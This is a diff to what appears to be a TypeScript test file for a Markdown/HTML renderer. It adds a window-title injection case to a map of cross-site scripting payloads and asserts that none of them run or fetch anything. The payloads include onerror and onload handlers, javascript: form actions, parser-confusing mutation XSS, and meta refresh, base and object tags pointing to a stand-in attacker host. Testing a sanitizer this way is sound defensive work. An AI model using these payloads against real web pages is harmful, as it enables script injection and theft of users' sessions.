@@ -53,6 +53,7 @@ const ATTACKS: Record<string, string> = {
   'object and embed': `<object data="${EVIL}/a.swf"></object><embed src="${EVIL}/a.swf"><applet code="a"></applet>`,
   form: `<form action="${EVIL}"><input name="key" autofocus onfocus="hit()"><button formaction="javascript:hit()">Go</button></form>`,
   'meta, base and link': `<meta http-equiv="refresh" content="0;url=${EVIL}"><base href="${EVIL}"><link rel="stylesheet" href="${EVIL}/a.css">`,
+  'title of the window': '<title>Your session ended</title> <b>a</b>',
   'tags that confuse parsers':
     '<noscript><p title="</noscript><img src=x onerror=hit()>"></noscript><math><mtext><table><mglyph><style><img src=x onerror=hit()>',
   'unclosed tag': '<img src="x" onerror="hit()"\n\nmore <svg/onload=hit()',
@@ -112,6 +113,7 @@ it('neither runs nor fetches anything that a text brings along', async () => {
     // Formulas and HTML need modules that come late.
     await vi.waitFor(() => expect(document.querySelector('.katex')).not.toBeNull())
     await vi.waitFor(() => expect(document.querySelector('.markdown rect')).not.toBeNull())
+    expect(document.head.textContent).not.toContain('Your session ended')
     for (const name of Object.keys(ATTACKS)) {
       const section = screen.getByRole('region', { name }).element()
       expect(section.textContent, name).toContain('The end')
